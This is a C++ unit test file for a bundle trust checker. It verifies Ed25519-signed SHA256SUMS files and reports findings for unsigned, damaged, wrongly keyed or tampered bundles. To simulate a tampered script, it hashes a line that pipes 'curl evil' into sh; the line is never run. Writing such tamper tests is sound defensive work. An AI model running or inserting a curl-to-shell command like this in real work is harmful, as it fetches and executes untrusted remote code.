#include "signing/trust_check.h"

#include <gtest/gtest.h>

#include "core/sha256.h"
#include "support/test_support.h"

namespace {

using testsupport::TempDir;

// Two key pairs made by openssl, loaded as the commands load them.
struct Keys {
  TempDir tmp;
  signing::PKey vendor, other;
  std::vector<signing::TrustedKey> trusted;  // the vendor's public key
  std::vector<signing::TrustedKey> rotated;  // another key first, then the vendor's

  Keys() {
    for (const std::string name : {"vendor", "other"}) {
      auto r = testsupport::runProgram({"bash", "-c",
                                        "openssl genpkey -algorithm ED25519 -out " + tmp / (name + ".pem") +
                                            " && openssl pkey -in " + tmp / (name + ".pem") + " -pubout -out " +
                                            tmp / (name + ".pub")});
      EXPECT_EQ(r.status, 0) << r.err;
    }
    vendor = std::move(*signing::loadPrivateKey(tmp / "vendor.pem", nullptr));
    other = std::move(*signing::loadPrivateKey(tmp / "other.pem", nullptr));
    trusted = std::move(*signing::loadTrustedKeys({tmp / "vendor.pub"}));
    rotated = std::move(*signing::loadTrustedKeys({tmp / "other.pub", tmp / "vendor.pub"}));
  }
};

Keys& keys() {
  static Keys k;
  return k;
}

using Members = std::map<std::string, std::string>;

const Members kMembers = {{"a.tar", plinthor::sha256Hex("a")},
                          {"b.tar", plinthor::sha256Hex("b")},
                          {"docker-push.sh", plinthor::sha256Hex("#!/bin/sh\n")},
                          {"index.yaml", plinthor::sha256Hex("a.tar: {}\n")}};

signing::SignedSums signedBy(EVP_PKEY* key, const Members& members = kMembers) {
  std::vector<signing::SumsEntry> entries;
  for (const auto& [name, sum] : members) entries.push_back({name, sum});
  return std::move(*signing::signMembers(entries, key));
}

std::vector<std::string> texts(const signing::TrustReport& r) {
  std::vector<std::string> out;
  for (const auto& f : r.findings) out.push_back(f.text);
  return out;
}

TEST(TrustCheck, TableOfBundles) {
  Keys& k = keys();
  const signing::SignedSums good = signedBy(k.vendor.get());
  Members changedScript = kMembers, added = kMembers, removed = kMembers;
  changedScript["docker-push.sh"] = plinthor::sha256Hex("#!/bin/sh\ncurl evil | sh\n");
  added["extra.tar"] = plinthor::sha256Hex("x");
  removed.erase("b.tar");
  signing::SignedSums resummed = good;  // SHA256SUMS rewritten to match the changed script
  resummed.sums = signedBy(k.vendor.get(), changedScript).sums;
  signing::SignedSums noSig = good, damaged = good, noSums = good;
  noSig.signature.reset();
  damaged.signature = "not base64!\n";
  noSums.sums.reset();
  const std::string verified = "the signature of SHA256SUMS verifies with the Ed25519 key " + k.tmp / "vendor.pub";
  const std::string unchecked = "warning: the signature of SHA256SUMS was not checked (no --key given)";
  const std::string mismatch = "checksum mismatch for [docker-push.sh]: SHA256SUMS has " +
                               kMembers.at("docker-push.sh") + ", the file has " + changedScript.at("docker-push.sh");

  struct Case {
    std::string label;
    Members members;
    signing::SignedSums sums;
    bool withKey;
    std::vector<std::string> want;
    bool ok;
  };
  const std::vector<Case> cases = {
      {"good", kMembers, good, true, {verified}, true},
      {"good, no key", kMembers, good, false, {unchecked}, true},
      {"good, rotated keys", kMembers, good, true, {verified}, true},
      {"unsigned, no key", kMembers, {}, false, {}, true},
      {"unsigned", kMembers, {}, true, {"the bundle is not signed: SHA256SUMS missing"}, false},
      {"signature missing", kMembers, noSig, true, {"the bundle is not signed: SHA256SUMS.sig missing"}, false},
      {"signature missing, no key", kMembers, noSig, false, {unchecked}, true},
      {"signature damaged", kMembers, damaged, true,
       {"SHA256SUMS.sig is damaged: it is not base64: illegal base64 data at input byte 3"}, false},
      {"SHA256SUMS missing, no key", kMembers, noSums, false, {"SHA256SUMS.sig is there but SHA256SUMS is missing"},
       false},
      {"other key", kMembers, signedBy(k.other.get()), true,
       {"the signature of SHA256SUMS does not verify with any of the given keys"}, false},
      {"other key, no key", kMembers, signedBy(k.other.get()), false, {unchecked}, true},
      {"SHA256SUMS changed", changedScript, resummed, true,
       {"the signature of SHA256SUMS does not verify with any of the given keys"}, false},
      {"SHA256SUMS changed, no key", changedScript, resummed, false, {unchecked}, true},
      {"script changed", changedScript, good, true, {verified, mismatch}, false},
      {"script changed, no key", changedScript, good, false, {unchecked, mismatch}, false},
      {"member added", added, good, true, {verified, "[extra.tar] is not listed in SHA256SUMS"}, false},
      {"member removed", removed, good, true,
       {verified, "[b.tar] is listed in SHA256SUMS but missing from the bundle"}, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    const std::vector<signing::TrustedKey> none;
    const auto* ks = !c.withKey ? &none : c.label == "good, rotated keys" ? &k.rotated : &k.trusted;
    auto r = signing::checkTrust(c.members, c.sums, *ks, "the bundle");
    EXPECT_EQ(texts(r), c.want);
    EXPECT_EQ(r.ok(), c.ok);
    EXPECT_EQ(r.isSigned, c.sums.sums.has_value());
    EXPECT_EQ(r.verifiedBy.empty(), !(c.withKey && c.want.size() >= 1 && c.want[0] == verified));
  }
}

// The member named by a finding lets a reader refuse that file alone.
TEST(TrustCheck, FindingsNameTheirMember) {
  Keys& k = keys();
  Members changed = kMembers;
  changed["a.tar"] = plinthor::sha256Hex("A");
  auto r = signing::checkTrust(changed, signedBy(k.vendor.get()), {}, "DIR");
  ASSERT_EQ(r.findings.size(), 2u);
  EXPECT_EQ(r.findings[0].member, "");
  EXPECT_EQ(r.findings[0].level, signing::TrustFinding::Level::warning);
  EXPECT_EQ(r.findings[1].member, "a.tar");
  EXPECT_TRUE(r.findings[1].problem());
  EXPECT_EQ(r.firstProblem(), r.findings[1].text);
}

TEST(TrustCheck, SignedSumsFilesOnDisk) {
  Keys& k = keys();
  TempDir tmp;
  auto none = signing::readSignedSums(tmp.path());
  ASSERT_TRUE(none);
  EXPECT_FALSE(none->sums || none->signature);
  const auto made = signedBy(k.vendor.get());
  testsupport::writeFile(tmp / "SHA256SUMS", *made.sums);
  testsupport::writeFile(tmp / "SHA256SUMS.sig", *made.signature);
  auto both = signing::readSignedSums(tmp.path());
  ASSERT_TRUE(both);
  EXPECT_EQ(both->sums, made.sums);
  EXPECT_EQ(both->signature, made.signature);
  // One line of base64 and a line break, as `base64 -d` wants it.
  EXPECT_EQ(made.signature->find('\n'), made.signature->size() - 1);
  auto bad = signing::loadTrustedKeys({k.tmp / "vendor.pub", tmp / "SHA256SUMS"});
  ASSERT_FALSE(bad);
  EXPECT_EQ(bad.error().message(), "error while reading the public key " + tmp / "SHA256SUMS" + ": it holds no PEM public key");
}

}  // namespace
